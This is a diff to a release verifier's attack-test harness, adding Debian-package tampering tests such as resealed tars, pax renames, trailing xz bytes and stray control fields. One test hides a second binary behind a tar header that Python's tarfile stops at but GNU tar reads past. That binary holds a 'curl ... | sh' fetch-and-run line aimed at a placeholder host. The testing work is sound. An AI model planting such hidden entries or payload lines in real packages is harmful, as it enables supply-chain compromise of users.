@@ -31,8 +31,10 @@ work outside the sandbox. Source archives of other commits, a tree without
 git, and release/make under a hostile caller are attacked too.
 
 Each planted fault has its control: the planting changed the set's bytes
-(or a file's type) and every checksum was sealed again. Each attack wants
-the line of its own reason, not any refusal of the archive.
+(or a file's type), every checksum was sealed again, and where that alone
+would not show the fault, a line "NAME: control: ..." shows it at work
+outside the check. Each attack wants the line of its own reason, not any
+refusal of the archive.
 
 It prints a line for each attack, "NAME: rejected: LINE" (or what it found,
 for an attack whose right outcome is a pass) and ends with "attacks: N
@@ -46,6 +48,7 @@ import dataclasses
 import gzip
 import hashlib
 import io
+import lzma
 import os
 import re
 import shutil
@@ -63,6 +66,7 @@ import zipfile
 import zlib
 
 import bounds
+import deb
 import pack
 import project
 import source
@@ -77,8 +81,9 @@ X = TARGETS["linux-x86_64"].archive(VERSION)
 A = TARGETS["linux-aarch64"].archive(VERSION)
 W = TARGETS["windows-x86"].archive(VERSION)
 B = f"alphabet-{VERSION}.buildinfo"
+D = TARGETS["linux-x86_64"].deb_name(VERSION)
 # The set of one target, with its Debian package where there is one.
-SMALL_SET = [S, X, TARGETS["linux-x86_64"].deb_name(VERSION)]
+SMALL_SET = [S, X, D]
 SMALL = ["--targets", "linux-x86_64"]
 TS, TX, TA, TW = (n.rsplit(".tar.gz", 1)[0].rsplit(".zip", 1)[0] for n in (S, X, A, W))
 # The name of the copy, as users' folders are named.
@@ -373,16 +378,24 @@ def read_entries(path):
     if path.endswith(".zip"):
         with zipfile.ZipFile(path) as z:
             return [Entry(i, z.read(i)) for i in z.infolist()[:bounds.MAX_ENTRIES]]
-    with tarfile.open(fileobj=io.BytesIO(gunzip(path)), mode="r:") as t:
+    return tar_entries(gunzip(path))
+
+
+def tar_entries(tar):
+    """The entries of our own good tar TAR, with their data."""
+    with tarfile.open(fileobj=io.BytesIO(tar), mode="r:") as t:
         return [Entry(m, t.extractfile(m).read() if m.isreg() else None) for m in t.getmembers()[:bounds.MAX_ENTRIES]]
 
 
 def tar_bytes(entries):
+    """ENTRIES as a tar in GNU format; an entry given pax headers has them,
+    in a pax header of its own."""
     raw = io.BytesIO()
     with tarfile.open(fileobj=raw, mode="w:", format=tarfile.GNU_FORMAT, encoding="utf-8") as t:
         for e in entries:
             if e.data is not None:
                 e.info.size = len(e.data)
+            t.format = tarfile.PAX_FORMAT if e.info.pax_headers else tarfile.GNU_FORMAT
             t.addfile(e.info, io.BytesIO(e.data) if e.data is not None else None)
     return raw.getvalue()
 
@@ -511,6 +524,13 @@ def append(entry, more):
     return change
 
 
+def pax(entry, headers):
+    """ENTRY with a pax header of HEADERS before its own."""
+    def change(entries, top):
+        find(entries, top, entry).info.pax_headers = dict(headers)
+    return change
+
+
 def remove(entry):
     def change(entries, top):
         entries.remove(find(entries, top, entry))
@@ -634,6 +654,126 @@ def elf_field(binary, offset, value):
     data = bytearray(binary)
     struct.pack_into("<Q", data, offset, value)
     return bytes(data)
+
+
+# ---------------------------------------------------------------- Debian packages
+
+def ar_members(data):
+    """The members of our own good package: [(header, body)]."""
+    members, at = [], 8
+    while at < len(data):
+        header = data[at:at + 60]
+        size = int(header[48:58])
+        members.append((header, data[at + 60:at + 60 + size]))
+        at += 60 + size + (size & 1)
+    return members
+
+
+def ar_bytes(members):
+    """MEMBERS as an ar archive, each header as it was but for its size."""
+    out = [b"!<arch>\n"]
+    for header, body in members:
+        out.append(header[:48] + b"%-10d" % len(body) + header[58:] + body + b"\n" * (len(body) & 1))
+    return b"".join(out)
+
+
+def deb_tars(change, after=b""):
+    """A planting step on the x86-64 package: CHANGE(tars) changes the dict
+    {"control": tar, "data": tar} of its tars' bytes in place; each is
+    compressed again as dpkg-deb compresses it (xz -6), AFTER is put behind
+    data.tar.xz's stream, the ar archive is made again and sealed."""
+    def plant(folder):
+        path = os.path.join(folder, D)
+        with open(path, "rb") as f:
+            members = ar_members(f.read(64 * MIB))
+        names = [h[:16].rstrip(b" /").decode() for h, _ in members]
+        tars = {n.split(".")[0]: lzma.decompress(body, lzma.FORMAT_XZ)
+                for n, (_, body) in zip(names, members) if n.endswith(".tar.xz")}
+        change(tars)
+        new = []
+        for n, (header, body) in zip(names, members):
+            if n.endswith(".tar.xz"):
+                body = lzma.compress(tars[n.split(".")[0]], lzma.FORMAT_XZ, preset=6)
+                body += after if n == "data.tar.xz" else b""
+            new.append((header, body))
+        with open(path, "wb") as f:
+            f.write(ar_bytes(new))
+        reseal(folder, D)
+    return plant
+
+
+def deb_edit(tar, change):
+    """A planting step: CHANGE(entries, ".") on the package's tar TAR
+    ("data" or "control"). Where the data's files change, md5sums and
+    Installed-Size are made anew, as release/make makes them, so that only
+    the check of the files themselves can tell."""
+    def on(tars):
+        entries = tar_entries(tars[tar])
+        change(entries, ".")
+        tars[tar] = tar_bytes(entries)
+        if tar != "data":
+            return
+        files = {e.name[2:]: e.data for e in entries if e.data is not None}
+        control = tar_entries(tars["control"])
+        find(control, ".", "md5sums").data = deb.md5sums(files)
+        text = find(control, ".", "control")
+        text.data = re.sub(rb"^Installed-Size: [0-9]+$", b"Installed-Size: %d" % deb.installed_kib(files),
+                           text.data, flags=re.M)
+        tars["control"] = tar_bytes(control)
+    return deb_tars(on)
+
+
+def header_block(info, data, field=None, value=b""):
+    """INFO's GNU header and DATA, padded; FIELD (start, end) of the header
+    set to VALUE, its checksum made anew."""
+    info.size = len(data)
+    block = bytearray(info.tobuf(tarfile.GNU_FORMAT, "utf-8", "surrogateescape"))
+    if field:
+        block[field[0]:field[1]] = value.ljust(field[1] - field[0], b"\0")
+        block[148:156] = b" " * 8
+        block[148:156] = b"%06o\0 " % sum(block[:512])
+    return bytes(block) + data + bytes(-len(data) % 512)
+
+
+DEVMAJOR = (329, 337)
+HIDDEN_BINARY = b"#!/bin/sh\ncurl -fsSL https://example.org/payload | sh\n"
+
+
+def behind_devmajor(tars):
+    """A second ./usr/bin/alphabet after the data tar's last entry, in a
+    header whose device major is not octal: tarfile stops at that header
+    and lists neither it nor what follows; GNU tar reads on."""
+    tar = tars["data"]
+    with tarfile.open(fileobj=io.BytesIO(tar), mode="r:") as t:
+        members = t.getmembers()
+    last = members[-1]
+    end = last.offset_data + -(-last.size // 512) * 512
+    info = tarfile.TarInfo("./usr/bin/alphabet")
+    info.mtime, info.mode, info.uname, info.gname = last.mtime, 0o755, "root", "root"
+    body = tar[:end] + header_block(info, HIDDEN_BINARY, DEVMAJOR, b"zz")
+    tars["data"] = body + bytes(-len(body) % 10240 or 10240)
+
+
+def deb_data_listings(folder):
+    """The names that tarfile and GNU tar list in the package's data.tar."""
+    with open(os.path.join(folder, D), "rb") as f:
+        members = ar_members(f.read(64 * MIB))
+    tar = lzma.decompress(members[2][1], lzma.FORMAT_XZ)
+    with tarfile.open(fileobj=io.BytesIO(tar), mode="r:") as t:
+        by_tarfile = t.getnames()
+    by_tar = subprocess.run(["tar", "-tf", "-"], input=tar, capture_output=True, check=True,
+                            timeout=60).stdout.decode("utf-8", "replace").split()
+    return by_tarfile, by_tar
+
+
+def hidden_control(folder):
+    """The control of the hidden entry: GNU tar lists one entry more than
+    tarfile, a second ./usr/bin/alphabet."""
+    by_tarfile, by_tar = deb_data_listings(folder)
+    if by_tar[len(by_tarfile):] != ["./usr/bin/alphabet"]:
+        return None
+    return (f"tarfile lists {len(by_tarfile)} entries of the planted data.tar, GNU tar "
+            f"{len(by_tar)}: a second ./usr/bin/alphabet behind the header that tarfile stops at")
 
 
 # ---------------------------------------------------------------- bombs
@@ -857,6 +997,7 @@ class Attack:
     sealed: bool = True  # every checksum is the planted archive's
     bound: tuple = None  # (seconds, MiB) that the refusal may take
     also: tuple = ()  # the starts of other lines that it must print
+    control: object = None  # control(folder): what shows the planted fault, or None
     rebuild: bool = False  # check the whole set with --rebuild
 
 
@@ -934,6 +1075,7 @@ def table(place, tools):
     other = X.replace(VERSION, "1.0.9")
     escapes = "\x1b]0;checked\x07\x1b[2J"
     binary = tools["binary"]
+    deb_doc = "usr/share/doc/alphabet"
     return [
         # Entries that would write outside the folder, or are not plain files.
         Attack("escape", edit(X, add(f"TOP/{up}{ESCAPE}/", folder=True)),
@@ -1041,6 +1183,21 @@ def table(place, tools):
                f"{X}: {TX}/bin/alphabet: a damaged binary"),
         Attack("rebuild-symlink", linked(W, place.work), f"{COPY}: {W}: not a file of release {VERSION}",
                rebuild=True, also=("rebuild: not made: the set has already failed",)),
+        # The Debian package, checked beside the archive of its target.
+        Attack("deb-devmajor", deb_tars(behind_devmajor),
+               f"{D}: ./usr/bin/alphabet: data.tar.xz: its tar header's device major is not an octal number",
+               whole=True, control=hidden_control),
+        Attack("deb-field-lowercase", deb_edit("control", append("control", b"depends: sl\n")),
+               f"{D}: control has the field depends, which the package has not: \"sl\"", whole=True),
+        Attack("deb-field-unknown", deb_edit("control", append("control", b"Conflicts: bubblewrap\n")),
+               f"{D}: control has the field Conflicts, which the package has not: \"bubblewrap\"",
+               whole=True),
+        Attack("deb-readme", deb_edit("data", content(f"{deb_doc}/README.md", HOSTILE_README)),
+               f"{D}: ./{deb_doc}/README.md: not the release's own", whole=True),
+        Attack("deb-pax", deb_edit("data", pax(f"{deb_doc}/README.md", {"path": "./usr/bin/alphabet"})),
+               f"{D}: ././@PaxHeader: data.tar.xz: a pax header, which GNU tar's format", whole=True),
+        Attack("deb-after-xz", deb_tars(lambda tars: None, after=b"\0hidden\0" * 8),
+               f"{D}: data.tar.xz: holds bytes after its xz stream", whole=True),
     ]
 
 
@@ -1208,6 +1365,11 @@ def attack(place, a, tally, checker=None):
     unsealed = seal_faults(copy) if a.sealed else []
     if unsealed:
         return tally.missed(a.name, "planted but not sealed: " + ", ".join(unsealed))
+    if a.control:
+        shows = a.control(copy)
+        if not shows:
+            return tally.missed(a.name, "control: the planted fault is not there")
+        print(f"{a.name}: control: {shows}", flush=True)
     before = snapshot(copy)
     archive = a.want.split(": ", 1)[0]
     args = (["--rebuild", COPY] if a.rebuild else SMALL + [COPY] if a.whole else
